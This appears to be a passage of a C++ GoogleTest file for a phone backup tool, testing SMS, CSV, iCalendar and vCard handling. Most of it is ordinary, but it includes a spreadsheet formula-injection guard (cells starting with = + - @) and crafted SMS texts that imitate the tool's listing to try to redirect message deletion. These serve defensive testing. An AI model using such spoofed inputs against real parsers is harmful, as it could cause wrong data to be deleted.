  AppendCsvRecord(one, {"plain", "a,b", "say \"hi\"", "two\nlines", "", " padded", "Жлуть"});
  EXPECT_EQ(one, "plain,\"a,b\",\"say \"\"hi\"\"\",\"two\nlines\",,\" padded\",Жлуть\r\n");

  const Table messages = MessagesTable(ReadSmsBackup(Fixture("sms.smsbackup")));
  const std::vector<std::size_t> rows = messages.Sorted(messages.AllRows(), 3);
  const std::string csv = TableAsCsv(messages, rows);
  EXPECT_EQ(csv.rfind("Date,Folder,State,Number,Text,Parts\r\n", 0), 0u);
  const auto records = ReadCsv(csv);
  ASSERT_EQ(records.size(), rows.size() + 1);
  for (std::size_t r = 0; r < rows.size(); ++r) {
    ASSERT_EQ(records[r + 1].size(), 6u);
    for (std::size_t c = 0; c < 6; ++c) {
      // A cell a spreadsheet would take for a formula ("+420...") has a quote first.
      const std::string cell(messages.CellText(rows[r], c));
      // find_first_of(...) == 0 means the cell starts with one of = + - @; such cells must come
      // back from the file with an apostrophe in front, and every other cell unchanged.
      EXPECT_EQ(records[r + 1][c], (cell.find_first_of("=+-@") == 0 ? "'" : "") + cell);
    }
  }

  // A bare LF also ends a record, and a trailing comma gives a final empty cell.
  EXPECT_EQ(ReadCsv("a,b\nc,\n"), (std::vector<std::vector<std::string>>{{"a", "b"}, {"c", ""}}));
  EXPECT_EQ(ReadCsv("\"x\r\ny\",z"), (std::vector<std::vector<std::string>>{{"x\r\ny", "z"}}));
  // Rejected: an unclosed quote, text after a closing quote and a quote inside an unquoted cell.
  for (const char* bad : {"a,\"open", "\"a\"b,c", "a\"b"}) EXPECT_THROW(ReadCsv(bad), FormatError) << bad;
}

TEST_F(PhoneData, MessagesAsTextAndConversations) {
  std::vector<Message> messages = ReadSmsBackup(Fixture("sms.smsbackup"));
  // The real tool's folder listing of its dummy phone.
  const std::map<int, std::string> names = ParseSmsFolders(
      "1. \"                         Inbox\", SIM memory, Inbox folder\n"
      "2. \"                        Outbox\", SIM memory, Outbox folder\n"
      "3. \"                         Inbox\", phone memory, Inbox folder\n"
      "4. \"                        Outbox\", phone memory, Outbox folder\n"
      "5. \"                     Templates\", phone memory\n");
  EXPECT_EQ(names, (std::map<int, std::string>{
                       {1, "Inbox (SIM)"}, {2, "Outbox (SIM)"}, {3, "Inbox"}, {4, "Outbox"}, {5, "Templates"}}));
  // NameFolders fills folderName from the map by folder number; message 7 lies in folder 5.
  NameFolders(messages, names);
  EXPECT_EQ(messages[7].folderName, "Templates");

  const std::vector<Message> two(messages.begin() + 3, messages.begin() + 5);
  // Each message becomes a block of number, date, folder number with name, and state, then a blank
  // line, then the text; blocks are separated by one empty line.
  EXPECT_EQ(MessagesAsText(two),
            "Number: +420602000333\nDate: 2026-12-14 05:45\nFolder: 2 Outbox (SIM)\nState: Unsent\n\n"
            "Draft: call back later\n"
            "\n"
            "Number: +79161234567\nDate: 2026-12-14 05:45\nFolder: 3 Inbox\nState: Read\n\n"
            "Привет, как дела? 😀\n");

  // Only the digits of a number decide its conversation, so this spelling joins the conversation
  // of "+420123456789".
  messages[6].number = "+420 123-456 789";  // written another way, the same number
  const std::vector<Conversation> conversations = GroupConversations(messages);
  // Five numbers: +420123456789 (messages 0, 2, 6), +420777000111, +420602000333, +79161234567 (4,
  // 5) and 5555; the conversation holding the latest message comes first, and each keeps its
  // message indices in order.
  ASSERT_EQ(conversations.size(), 5u);
  EXPECT_EQ(conversations[0].number, "+79161234567");  // the latest message was saved last
  EXPECT_EQ(conversations[0].messages, (std::vector<std::size_t>{4, 5}));
  const auto jan = std::find_if(conversations.begin(), conversations.end(),
                                [](const Conversation& c) { return c.messages.size() == 3; });
  ASSERT_NE(jan, conversations.end());
  EXPECT_EQ(jan->messages, (std::vector<std::size_t>{0, 2, 6}));
}

// The places deletesms needs, from the tool's listing of a phone beside its
// SMS backup (one place emptied, a message of two parts, two folders called
// "Inbox" on the SIM and the phone).
TEST_F(PhoneData, ListingGivesThePlacesOfChosenMessagesHighestFirst) {
  // Message 1 is linked from sections 1 and 2, so the five listed entries hold four messages.
  const std::vector<Message> messages = ReadSmsBackup(Fixture("listed.smsbackup"));
  ASSERT_EQ(messages.size(), 4u);
  EXPECT_EQ(messages[1].sections, (std::vector<std::size_t>{1, 2}));
  const auto folders = ParseSmsFolders(Fixture("listed-getsmsfolders.txt"));
  const std::string listing = Fixture("listed-getallsms.txt");
  const auto listed = ParseSmsListing(listing);
  ASSERT_EQ(listed.size(), 5u);
  EXPECT_EQ(listed[1].location, 10003);
  EXPECT_EQ(listed[1].folder, "Inbox (SIM)");
  EXPECT_EQ(listed[1].number, "+420333");
  EXPECT_EQ(listed[4].folder, "Inbox");
  // textStart and textEnd are byte offsets into the listing string given to ParseSmsListing, so
  // the text is cut out of that same string.
  EXPECT_EQ(listing.substr(listed[0].textStart, listed[0].textEnd - listed[0].textStart), "First");
  EXPECT_EQ(listed[0].date.ToolText(), messages[0].date.ToolText());

  struct Case {
    std::vector<std::size_t> chosen;
    std::vector<SmsPlace> places;
  } cases[] = {
      {{0}, {{1, 10001}}},
      {{1}, {{1, 10004}, {1, 10003}}},  // both parts
      {{3, 0, 2}, {{1, 10005}, {1, 10001}, {3, 30001}}},
      {{}, {}},
  };
  // In these cases places come by folder and, within a folder, from the highest location down, as
  // {1,10005},{1,10001},{3,30001} shows; a linked message gives one place for each part, and an
  // empty choice gives none.
  for (const Case& c : cases) {
    const Placement placement = PlaceMessages(messages, c.chosen, listing, folders);
    EXPECT_EQ(placement.places, c.places);
    EXPECT_TRUE(placement.unplaced.empty());
  }
}

// A phone changed since the read: whatever differs in the listing leaves
// that message unplaced and the others placed.
TEST_F(PhoneData, AMessageTheListingDoesNotHoldAsReadIsNotPlaced) {
  const std::vector<Message> messages = ReadSmsBackup(Fixture("listed.smsbackup"));
  const auto folders = ParseSmsFolders(Fixture("listed-getsmsfolders.txt"));
  const std::string listing = Fixture("listed-getallsms.txt");
  // Replaces the first occurrence of from; a missing one is a test failure, and the listing is
  // then returned unchanged.
  const auto replaced = [&](const std::string& from, const std::string& to) {
    std::string changed = listing;
    const std::size_t at = changed.find(from);
    EXPECT_NE(at, std::string::npos) << from;
    if (at != std::string::npos) changed.replace(at, from.size(), to);
    return changed;
  };
  struct Case {
    const char* what;
    std::string listing;
    std::map<int, std::string> folders;
  } cases[] = {
      {"another text at its place", replaced("\nFirst\n", "\nA new message\n"), folders},
      {"another number", replaced("\"+420111\"", "\"+999\""), folders},
      {"another date",
       replaced("06:38:32 2026 +0000\nCoding               : Default GSM alphabet (no compression)\n"
                "Remote number        : \"+420111\"",
                "06:38:33 2026 +0000\nCoding               : Default GSM alphabet (no compression)\n"
                "Remote number        : \"+420111\""),
       folders},
      {"another folder",
       replaced("Location 10001, folder \"Inbox\", SIM memory", "Location 10001, folder \"Inbox\", phone memory"),
       folders},
      {"gone", replaced("Location 10001,", "Locatio 10001,"), folders},
      {"no folder names", listing, {}},
  };
  for (const Case& c : cases) {
    // With folder names only message 0 stays unplaced and message 2 keeps place {1,10005}; without
    // them both are unplaced.
    const Placement placement = PlaceMessages(messages, {0, 2}, c.listing, c.folders);
    const std::vector<std::size_t> unplaced =
        c.folders.empty() ? std::vector<std::size_t>{0, 2} : std::vector<std::size_t>{0};
    EXPECT_EQ(placement.unplaced, unplaced) << c.what;
    if (!c.folders.empty()) {
      EXPECT_EQ(placement.places, (std::vector<SmsPlace>{{1, 10005}})) << c.what;
    }
  }
  // One part of a linked message missing leaves the whole message.
  const Placement half =
      PlaceMessages(messages, {1}, replaced("e, part and total. End.", "e, part and total."), folders);
  EXPECT_TRUE(half.places.empty());
  EXPECT_EQ(half.unplaced, std::vector<std::size_t>{1});
}

// A received text may imitate the listing: a line like the tool's entry
// line, or a whole entry after an empty line. It is taken as text, and the
// place it names is nobody's.
TEST_F(PhoneData, ATextImitatingTheListingStaysText) {
  std::vector<Message> messages = ReadSmsBackup(Fixture("listed.smsbackup"));
  const auto folders = ParseSmsFolders(Fixture("listed-getsmsfolders.txt"));
  const std::string listing = Fixture("listed-getallsms.txt");
  // The first fake holds a line shaped like an entry header for 10009; the second holds a blank
  // line and a whole entry claiming 10005. Message 0's text and first part are set to the fake so
  // that it still matches, and the places must stay 10005 for message 2 and 10001 for message 0.
  const std::string fakes[] = {
      "Hi\nLocation 10009, folder \"Inbox\", SIM memory, Inbox folder\nRemote number : \"+111\"",
      "Hi\n\nLocation 10005, folder \"Inbox\", SIM memory, Inbox folder\nSMS message\n"
      "Sent                 : Mon Dec 14 06:38:32 2026 +0000\nRemote number        : \"+420444\"\n\n"
      "Last in the SIM inbox",
  };
  for (const std::string& fake : fakes) {
    std::string changed = listing;
    changed.replace(changed.find("\nFirst\n"), 7, "\n" + fake + "\n");
    messages[0].text = messages[0].partTexts[0] = fake;
    const Placement placement = PlaceMessages(messages, {0, 2}, changed, folders);
    EXPECT_TRUE(placement.unplaced.empty()) << fake;
    EXPECT_EQ(placement.places, (std::vector<SmsPlace>{{1, 10005}, {1, 10001}})) << fake;
  }
}

// Restoring messages the phone holds already: they are found by folder,
// number, date and text, one held message for one in the backup, and the
// backup of the others keeps the tool's format.
TEST_F(PhoneData, HeldMessagesStayOutOfTheBackupToRestore) {
  // HeldAlready marks each backup message that a held message matches by folder, number, date and
  // text; held[1] had its text changed, so only message 1 is found.
  const std::string bytes = Fixture("listed.smsbackup");
  const std::vector<Message> messages = ReadSmsBackup(bytes);
  std::vector<Message> held = {messages[1], messages[3]};
  held[1].text += " changed";
  const std::vector<bool> there = HeldAlready(messages, held);
  EXPECT_EQ(there, (std::vector<bool>{false, true, false, false}));
  const std::vector<bool> keep = {true, false, false, true};
  // SmsBackupOf keeps the marked messages out of the original bytes; keeping 0 and 3 gives two
  // sections, numbered 000 and 001, so no [SMSBackup002] is left.
  const std::vector<Message> rest = ReadSmsBackup(SmsBackupOf(bytes, messages, keep));
  ASSERT_EQ(rest.size(), 2u);
  for (std::size_t k : {0, 1}) {
    const Message& was = messages[k == 0 ? 0 : 3];
    EXPECT_EQ(rest[k].text, was.text);
    EXPECT_EQ(rest[k].number, was.number);
    EXPECT_EQ(rest[k].folder, was.folder);
    EXPECT_EQ(rest[k].date.ToolText(), was.date.ToolText());
  }
  EXPECT_NE(SmsBackupOf(bytes, messages, keep).find("[SMSBackup001]"), std::string::npos);
  EXPECT_EQ(SmsBackupOf(bytes, messages, keep).find("[SMSBackup002]"), std::string::npos);
  // A linked message goes with every part.
  EXPECT_EQ(ReadSmsBackup(SmsBackupOf(bytes, messages, {false, true, false, false}))[0].text, messages[1].text);
}

// What the tool's dummy phone kept of a smartphone's contact and events:
// the rest is named before an import.
TEST_F(PhoneData, ImportNamesWhatThePhoneDoesNotTake) {
  // The first card has a grouped number (item1.TEL), a folded PHOTO line and CATEGORIES, which are
  // named as lost; the plain second card loses nothing and is not listed.
  const std::string card =
      "BEGIN:VCARD\r\nVERSION:3.0\r\nFN:Jana Nov\xC3\xA1kov\xC3\xA1\r\nN:Nov\xC3\xA1kov\xC3\xA1;Jana;;;\r\n"
      "TEL;TYPE=CELL:+420601111111\r\nitem1.TEL:+420602222222\r\nitem1.X-ABLabel:Work mobile\r\n"
      "PHOTO;ENCODING=b;TYPE=JPEG:/9j/4AAQSkZJRgABAQAAAQABAAD\r\n /2wBDAAgGBgcGBQgH\r\nEMAIL:jana@example.com\r\n"
      "CATEGORIES:Friends\r\nEND:VCARD\r\n"
      "BEGIN:VCARD\r\nVERSION:3.0\r\nFN:Plain\r\nTEL:+1\r\nNOTE:kept\r\nEND:VCARD\r\n";
  const auto cards = VCardLosses(card);
  ASSERT_EQ(cards.size(), 1u);
  EXPECT_EQ(cards[0],
            "Jana Nov\xC3\xA1kov\xC3\xA1: the number +420602222222 (item1.TEL); the photo (PHOTO); CATEGORIES");

  const std::string ics =
      "BEGIN:VCALENDAR\r\nVERSION:2.0\r\nPRODID:-//t//EN\r\n"
      "BEGIN:VEVENT\r\nUID:1\r\nDTSTAMP:20260101T090000Z\r\nDTSTART:20260302T080000Z\r\nSUMMARY:Porada\r\n"
      "RRULE:FREQ=WEEKLY;BYDAY=MO\r\nBEGIN:VALARM\r\nACTION:DISPLAY\r\nDESCRIPTION:R\r\nTRIGGER:-PT15M\r\n"
      "END:VALARM\r\nEND:VEVENT\r\n"
      "BEGIN:VEVENT\r\nUID:2\r\nDTSTAMP:20260101T090000Z\r\nDTSTART:20260303T080000Z\r\nSUMMARY:Once\r\n"
      "END:VEVENT\r\n"
      "BEGIN:VTODO\r\nUID:3\r\nDTSTAMP:20260101T090000Z\r\nSUMMARY:Milk\r\nBEGIN:VALARM\r\nACTION:DISPLAY\r\n"
      "TRIGGER:-PT1H\r\nEND:VALARM\r\nEND:VTODO\r\nEND:VCALENDAR\r\n";
  // Each entry named by its summary lists what will not be kept: the weekly RRULE and the alarm of
  // "Porada", the alarm of the to-do "Milk"; "Once" loses nothing. Text that is no calendar gives
  // an empty list, not an exception.
  EXPECT_EQ(ICalendarLosses(ics), (std::vector<std::string>{"Porada: the repetition (RRULE); the alarm (VALARM)",
                                                            "Milk: the alarm (VALARM)"}));
  EXPECT_TRUE(ICalendarLosses("not a calendar").empty());
}

// A restore the tool stopped: its last words, and the kinds it never asked about.
TEST_F(PhoneData, ARestoreStoppedHalfWaySaysWhatItNeverReached) {
  // LastWords gives the last non-empty line of the tool's output, here "Empty entry."; for the
  // progress output of the second call it gives an empty string.
  EXPECT_EQ(LastWords("Please note that restoring data will cause existing data in phone to be deleted.\n"
                      "Use addnew command if you just want to add some entries to your phone.\nEmpty entry.\n\n"),
            "Empty entry.");
  EXPECT_EQ(LastWords("Writing: 100 percent\r\n****\n"), "");
  const PhoneBackup data = ReadBackup(Fixture("phone-8bit.backup"));
  ASSERT_FALSE(data.calendar.empty());
  ASSERT_FALSE(data.todos.empty());
  // With only the phonebook asked, the calendar and to-do list, which hold entries, are named as
  // never reached; the asked contacts are not. The split literal below joins into "Restore phone
  // calendar notes?".
  const auto missed = KindsNotReached(data, {"Restore phone phonebook? (yes/no/ALL/ONLY/NONE)"});
  EXPECT_EQ(std::count(missed.begin(), missed.end(), "the phone's contacts"), 0);
  EXPECT_EQ(std::count(missed.begin(), missed.end(), "the calendar"), 1);
  EXPECT_EQ(std::count(missed.begin(), missed.end(), "the to-do list"), 1);
  EXPECT_TRUE(KindsNotReached(data, {"Restore phone phonebook?", "Restore SIM phonebook?",
                                     "Restore phone calendar "
                                     "notes?",
                                     "Restore phone todo?"})
                  .empty());
  // Each "Restore ... sms" prompt counts once, giving 2.
  EXPECT_EQ(MessagesAsked({"Restore 001 sms to folder \"Inbox\"? (yes/no)", "Restore 002 sms to folder \"Inbox\"?"}),
            2u);
}

TEST_F(PhoneData, ConvertedFilesCutToTheChosenEntries) {
  const std::string ics = Fixture("converted.ics");
  // The converted file holds five events and four to-dos.
  ASSERT_EQ(CountBlocks(ics, "VEVENT"), 5u);
  ASSERT_EQ(CountBlocks(ics, "VTODO"), 4u);
  // KeepBlocks keeps the marked blocks of the given kind, drops blocks of other kinds entirely and
  // keeps the VCALENDAR wrapper around them.
  const std::string second = KeepBlocks(ics, "VEVENT", {false, true, false, false, false});
  EXPECT_EQ(CountBlocks(second, "VEVENT"), 1u);
  EXPECT_EQ(CountBlocks(second, "VTODO"), 0u) << "a calendar export holds no to-do entries";
  EXPECT_NE(second.find("SUMMARY:Narozeniny Jany\r\n"), std::string::npos) << second;
  EXPECT_EQ(second.rfind("BEGIN:VCALENDAR\r\n", 0), 0u);
  EXPECT_NE(second.find("END:VCALENDAR"), std::string::npos);
  // An alarm inside an event goes with its event, and only with it.
  const std::string dentist = KeepBlocks(ics, "VEVENT", {false, false, false, true, false});
  EXPECT_EQ(CountBlocks(dentist, "VEVENT"), 1u);
  EXPECT_NE(dentist.find("BEGIN:VALARM"), std::string::npos);
  EXPECT_EQ(KeepBlocks(ics, "VEVENT", {false, true, false, false, false}).find("BEGIN:VALARM"), std::string::npos);
  const std::string todos = KeepBlocks(ics, "VTODO", {true, true, true, true});
  EXPECT_EQ(CountBlocks(todos, "VTODO"), 4u);
  EXPECT_EQ(CountBlocks(todos, "VEVENT"), 0u);

  const std::string vcf = Fixture("converted.vcf");
  // Keeping every card gives the file back byte for byte; a flag list of the wrong length throws
  // FormatError.
  const std::string all = KeepBlocks(vcf, "VCARD", std::vector<bool>(CountBlocks(vcf, "VCARD"), true));
  EXPECT_EQ(all, vcf);
  EXPECT_THROW(KeepBlocks(vcf, "VCARD", {true}), FormatError);
}

TEST_F(PhoneData, DetailsGiveEveryFieldOfAnEntry) {
  const PhoneBackup backup = ReadBackup(Fixture("phone-unicode.backup"));
  // Jan's text must hold a "Label: number" line for each of his numbers as well as his name,
  // e-mail, note and memory.
  const std::string jan = ContactText(backup.contacts[0]);
  for (const char* line : {"Name: Jan Novák\n", "Mobile: +420777000111\n", "E-mail: jan.novak@example.cz\n",
                           "Note: Met at the conference, likes \"tea\", coffee, too\n", "Memory: Phone\n"})
    EXPECT_NE(jan.find(line), std::string::npos) << line << " in " << jan;
  for (const ContactNumber& n : backup.contacts[0].numbers)
    EXPECT_NE(jan.find(n.Label() + ": " + n.number + "\n"), std::string::npos) << jan;
  EXPECT_NE(CalendarText(backup.calendar[0]).find("Text: Project review, room 4\n"), std::string::npos);
  const std::string todo = TodoText(backup.todos[0]);
  EXPECT_NE(todo.find("Text: " + backup.todos[0].text + "\n"), std::string::npos) << todo;
  EXPECT_NE(todo.find("Done: "), std::string::npos) << todo;
}

// Sets the machine's zone for one block.
class Zone {
 public:
  // Sets the process zone for one scope; the destructor goes back to UTC, the fixture's zone, and
  // TearDown then restores the machine's own.
  explicit Zone(const char* zone) {
    setenv("TZ", zone, 1);
    tzset();
  }
  ~Zone() {
    setenv("TZ", "UTC", 1);
    tzset();
  }
};

// A backup of phone data in the tool's 8-bit form with the given sections.
std::string Backup(const std::string& sections) {
  // An 8-bit backup with LF line ends, a header of IMEI, phone and creation time, followed by the
  // given sections.
  return "[Backup]\nIMEI = \"356000000000001\"\nPhone = \"Test phone\"\nDateTime = 20260301T090000Z\n\n" + sections;
}

// One stored message of an SMS backup: `hex` is its text as UTF-16 digits.
std::string SmsSection(int n, const char* dateTime, const std::string& hex, const char* number = "+420123456789") {
  // %03d pads the section number to three digits, as in [SMSBackup000]; each section has one
  // Unicode text part in folder 1.
  char section[64];
  std::snprintf(section, sizeof section, "[SMSBackup%03d]\n", n);
  return std::string(section) + "PDU = Deliver\nDateTime = " + dateTime + "\nState = Read\nNumber = \"" + number +
         "\"\nText00 = " + hex + "\nCoding = Unicode_No_Compression\nFolder = 1\n\n";
}

// Four upper-case hex digits per UTF-16 unit, so u"Ahoj" gives "00410068006F006A" and a character
// outside the BMP gives its two surrogates.
std::string Hex(const std::u16string& text) {
  std::string out;
  char unit[8];
  for (char16_t c : text) {
    std::snprintf(unit, sizeof unit, "%04X", static_cast<unsigned>(c));
    out += unit;
  }
  return out;
}

// The content lines of an iCalendar or vCard text, unfolded.
std::vector<std::string> Unfolded(const std::string& text) {
  // Splits at CR LF and appends a line that starts with a space, without that space, to the line
  // before. A last line without CR LF runs to the end of the text, and a final CR LF adds no empty
  // line.
  std::vector<std::string> lines;
  std::size_t at = 0;
  while (at < text.size()) {
    std::size_t end = text.find("\r\n", at);
    if (end == std::string::npos) end = text.size();
    const std::string line = text.substr(at, end - at);
    if (!line.empty() && line[0] == ' ' && !lines.empty())
      lines.back() += line.substr(1);
    else
      lines.push_back(line);
    at = end + 2;
  }
  return lines;
}

// What every file of both formats must be: CR LF line ends only, no line
// over 75 octets, none cut inside a UTF-8 character, no blank lines.
void ExpectWellFormedLines(const std::string& text) {
  // ASSERT here returns only from this helper; the EXPECT checks go on line by line, and IsUtf8
  // catches a fold that split a multibyte character.
  ASSERT_FALSE(text.empty());
  EXPECT_EQ(text.substr(text.size() - 2), "\r\n");
  std::size_t at = 0;
  while (at < text.size()) {
    const std::size_t end = text.find("\r\n", at);
    ASSERT_NE(end, std::string::npos) << "a line without CR LF at " << at;
    const std::string line = text.substr(at, end - at);
    EXPECT_LE(line.size(), 75u) << line;
    EXPECT_FALSE(line.empty()) << "a blank line at " << at;
    EXPECT_EQ(line.find_first_of("\r\n"), std::string::npos) << line;
    EXPECT_TRUE(IsUtf8(line)) << "a character cut by folding: " << line;
    at = end + 2;
  }
}

// Calendar and to-do times are the phone's clock and must read the same in every zone, while SMS
// times are UTC and show in the machine's zone: 07:00 UTC is 08:00 in Prague in winter and 02:00
// in New York.
TEST_F(PhoneData, PhoneClockTimesShowAsThePhoneHoldsThemAndMessageTimesConvert) {
  const PhoneBackup data = ReadBackup(
      Backup("[Calendar001]\nLocation = 1\nType = Meeting\nText = \"Porada\"\nStartTime = 20260301T080000Z\n"
             "StopTime = 20260301T093000Z\nToneAlarm = 20260301T074500Z\n\n"
             "[Calendar002]\nLocation = 2\nType = Birthday\nText = \"Narozeniny\"\nStartTime = 20260301T000000Z\n\n"
             "[TODO001]\nLocation = 1\nPriority = High\nText = \"Zavolat\"\nDueTime = 20260301T170000Z\n\n"));
  // 07:00 UTC: 08:00 in Prague (winter), 02:00 in New York.
  const std::vector<Message> messages = ReadSmsBackup(SmsSection(0, "20260301T070000Z", Hex(u"Ahoj")));
  ASSERT_EQ(data.calendar.size(), 2u);
  ASSERT_EQ(messages.size(), 1u);
  const struct {
    const char* zone;
    const char* message;
  } zones[] = {
      {"Europe/Prague", "2026-03-01 08:00"}, {"America/New_York", "2026-03-01 02:00"}, {"UTC", "2026-03-01 07:00"}};
  for (const auto& z : zones) {
    SCOPED_TRACE(z.zone);
    const Zone zone(z.zone);
    const Table calendar = CalendarTable(data.calendar);
    EXPECT_EQ(calendar.CellText(0, 1), "2026-03-01 08:00");
    EXPECT_EQ(calendar.CellText(0, 2), "2026-03-01 09:30");
    EXPECT_EQ(calendar.CellText(0, 5), "2026-03-01 07:45");
    // The birthday starts at midnight and must not move to another day in a zone west of UTC.
    EXPECT_EQ(calendar.CellText(1, 1), "2026-03-01 00:00") << "an all-day entry stays on its day";
    EXPECT_EQ(TodoTable(data.todos).CellText(0, 1), "2026-03-01 17:00");
    EXPECT_NE(CalendarText(data.calendar[1]).find("Start: 2026-03-01 00:00\n"), std::string::npos);
    EXPECT_NE(TodoText(data.todos[0]).find("Due: 2026-03-01 17:00\n"), std::string::npos);
    const auto csv = ReadCsv(TableAsCsv(calendar, calendar.AllRows()));
    EXPECT_EQ(csv[1][1], "2026-03-01 08:00");
    EXPECT_EQ(csv[2][1], "2026-03-01 00:00");
    // Messages are UTC and show in the machine's zone.
    EXPECT_EQ(MessagesTable(messages).CellText(0, 0), z.message);

    // iCalendar: the phone's clock as floating time, the whole day as a date.
    const std::vector<std::string> lines =
        Unfolded(CalendarAsICalendar(data.calendar, {0, 1}, {data.imei, 1767225600}));
    const std::set<std::string> set(lines.begin(), lines.end());
    for (const char* line : {"DTSTART:20260301T080000", "DTEND:20260301T093000", "DTSTART;VALUE=DATE:20260301",
                             "TRIGGER:-PT15M", "DTSTAMP:20260101T000000Z"})
      EXPECT_EQ(set.count(line), 1u) << line;
    const std::vector<std::string> todo = Unfolded(TodosAsICalendar(data.todos, {0}, {data.imei, 1767225600}));
    EXPECT_EQ(std::count(todo.begin(), todo.end(), "DUE:20260301T170000"), 1);
  }
}

// Texts must come back from libical exactly, except a NUL, which is written as the mark E2 90 80.
TEST_F(PhoneData, ICalendarExportIsReadBackByLibicalWithEveryTextAsItWas) {
  // Czech letters, commas, semicolons, a backslash, a line break, a NUL and
  // a text long enough to be folded with a two-byte letter at the fold.
  const std::string longText =
      "Porada týmu, kancelář 4; přinést zálohy \\ podklady\nDruhý řádek: " + std::string(40, 'x') + "ěščřžýáíé" +
      std::string(30, 'y') + "ŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽŽ";
  // The four events share location 7, and two of them share a text, so their UIDs cannot come from
  // those fields alone.
  std::vector<CalendarEntry> events(4);
  for (std::size_t i = 0; i < events.size(); ++i) {
    events[i].location = 7;  // the same place and text twice: the UIDs must differ anyway
    events[i].kind = "Meeting";
    events[i].start.Parse("20261215T090000Z", true);
  }
  events[0].text = longText;
  events[0].place = "Brno; sál A, 2. patro";
  events[1].text = "Schůzka";
  events[2].text = "Schůzka";
  events[3].text = std::string("nul\0byte", 8);
  events[3].kind = "Call";
  events[3].phone = "+420777000111";
  events[3].alarm.Parse("20261215T084500Z", true);
  // The pair holds the phone's IMEI and the stamp time.
  const std::string ics = CalendarAsICalendar(events, {0, 1, 2, 3}, {"356000000000001", 1767225600});
  ExpectWellFormedLines(ics);
  EXPECT_EQ(ics.rfind("BEGIN:VCALENDAR\r\nVERSION:2.0\r\n", 0), 0u) << ics;
  EXPECT_EQ(ics.find('\0'), std::string::npos);
  // "=C3" would be the quoted-printable form of a two-byte UTF-8 letter; the export writes UTF-8
  // bytes directly.
  EXPECT_EQ(ics.find("=C3"), std::string::npos) << "no quoted-printable";

  icalcomponent* calendar = icalparser_parse_string(ics.c_str());
  ASSERT_NE(calendar, nullptr);
  std::vector<std::string> summaries, locations, uids;
  for (icalcomponent* e = icalcomponent_get_first_component(calendar, ICAL_VEVENT_COMPONENT); e;
       e = icalcomponent_get_next_component(calendar, ICAL_VEVENT_COMPONENT)) {
    summaries.emplace_back(icalcomponent_get_summary(e) ? icalcomponent_get_summary(e) : "");
    locations.emplace_back(icalcomponent_get_location(e) ? icalcomponent_get_location(e) : "");
    uids.emplace_back(icalcomponent_get_uid(e));
    EXPECT_EQ(icalcomponent_count_properties(e, ICAL_DTSTAMP_PROPERTY), 1);
    // libical adds X-LIC-ERROR properties to a component it could not parse cleanly, so none may
    // appear.
    EXPECT_EQ(icalcomponent_count_properties(e, ICAL_XLICERROR_PROPERTY), 0) << "libical found a fault";
  }
  EXPECT_EQ(summaries, (std::vector<std::string>{longText, "Schůzka", "Schůzka",
                                                 "nul\xE2\x90\x80"
                                                 "byte"}));
  EXPECT_EQ(locations[0], "Brno; sál A, 2. patro");
  EXPECT_EQ(std::set<std::string>(uids.begin(), uids.end()).size(), 4u) << "every UID its own";
  // The same entries give the same UIDs next time (a calendar takes a second
  // import as an update), and another phone's other ones.
  const std::vector<std::string> again = Unfolded(CalendarAsICalendar(events, {0, 1, 2, 3}, {"356000000000001", 0}));
  const std::vector<std::string> other = Unfolded(CalendarAsICalendar(events, {0}, {"356000000000002", 0}));
  EXPECT_EQ(std::count(again.begin(), again.end(), "UID:" + uids[2]), 1);
  EXPECT_EQ(std::count(other.begin(), other.end(), "UID:" + uids[0]), 0);
  icalcomponent_free(calendar);

  // The real tool's backup: every entry, its text as read, one STATUS a to-do.
  const PhoneBackup backup = ReadBackup(Fixture("phone-unicode.backup"));
  // Every to-do carries one STATUS: COMPLETED when done, NEEDS-ACTION otherwise, and a to-do
  // export holds no events.
  const std::string todos = TodosAsICalendar(backup.todos, {0, 1, 2, 3}, {backup.imei, 0});
  ExpectWellFormedLines(todos);
  icalcomponent* parsed = icalparser_parse_string(todos.c_str());
  ASSERT_NE(parsed, nullptr);
  std::size_t i = 0;
  for (icalcomponent* t = icalcomponent_get_first_component(parsed, ICAL_VTODO_COMPONENT); t;
       t = icalcomponent_get_next_component(parsed, ICAL_VTODO_COMPONENT), ++i) {
    ASSERT_LT(i, backup.todos.size());
    EXPECT_EQ(std::string(icalcomponent_get_summary(t)), backup.todos[i].text);
    EXPECT_EQ(icalcomponent_count_properties(t, ICAL_STATUS_PROPERTY), 1);
    EXPECT_EQ(icalcomponent_get_status(t), backup.todos[i].completed ? ICAL_STATUS_COMPLETED : ICAL_STATUS_NEEDSACTION);
  }
  EXPECT_EQ(i, backup.todos.size());
  EXPECT_EQ(icalcomponent_count_components(parsed, ICAL_VEVENT_COMPONENT), 0);
  icalcomponent_free(parsed);
  // Exporting only entries 1 and 3 gives two events, in their order, the first being calendar[1].
  const std::string chosen = CalendarAsICalendar(backup.calendar, {1, 3}, {backup.imei, 0});
  ExpectWellFormedLines(chosen);
  icalcomponent* two = icalparser_parse_string(chosen.c_str());
  ASSERT_NE(two, nullptr);
  EXPECT_EQ(icalcomponent_count_components(two, ICAL_VEVENT_COMPONENT), 2);
  EXPECT_EQ(std::string(icalcomponent_get_summary(icalcomponent_get_first_component(two, ICAL_VEVENT_COMPONENT))),
            backup.calendar[1].text);
  icalcomponent_free(two);
}

TEST_F(PhoneData, VCardExportHasOneTelPerNumberWithItsTypeAndEscapedValues) {
  const struct {
    const char* kind;
    const char* place;
    const char* type;
  } types[] = {
      {"NumberMobile", "", "CELL"},      {"NumberWork", "", "WORK,VOICE"},
      {"NumberHome", "", "HOME,VOICE"},  {"NumberFax", "", "FAX"},
      {"NumberFax", "Home", "HOME,FAX"}, {"NumberPager", "", "PAGER"},
      {"NumberGeneral", "", "VOICE"},    {"NumberGeneral", "Work", "WORK,VOICE"},
      {"NumberOther", "", "VOICE"},      {"NumberMobile", "Work", "WORK,CELL"},
      {"NumberVideo", "", "VIDEO"},      {"NumberMessaging", "", "MSG"},
  };
  // The TYPE comes from the kind and place: a place adds HOME or WORK before the kind's own type,
  // so "NumberFax" at "Home" gives "HOME,FAX", while a general or other number without a place
  // gives plain "VOICE".
  for (const auto& t : types) EXPECT_EQ(VCardTelType({t.kind, t.place, "1"}), t.type) << t.kind << " " << t.place;

  const PhoneBackup backup = ReadBackup(Fixture("phone-unicode.backup"));
  std::vector<std::size_t> all(backup.contacts.size());
  for (std::size_t i = 0; i < all.size(); ++i) all[i] = i;
  const std::string vcf = ContactsAsVCard(backup.contacts, all);
  ExpectWellFormedLines(vcf);
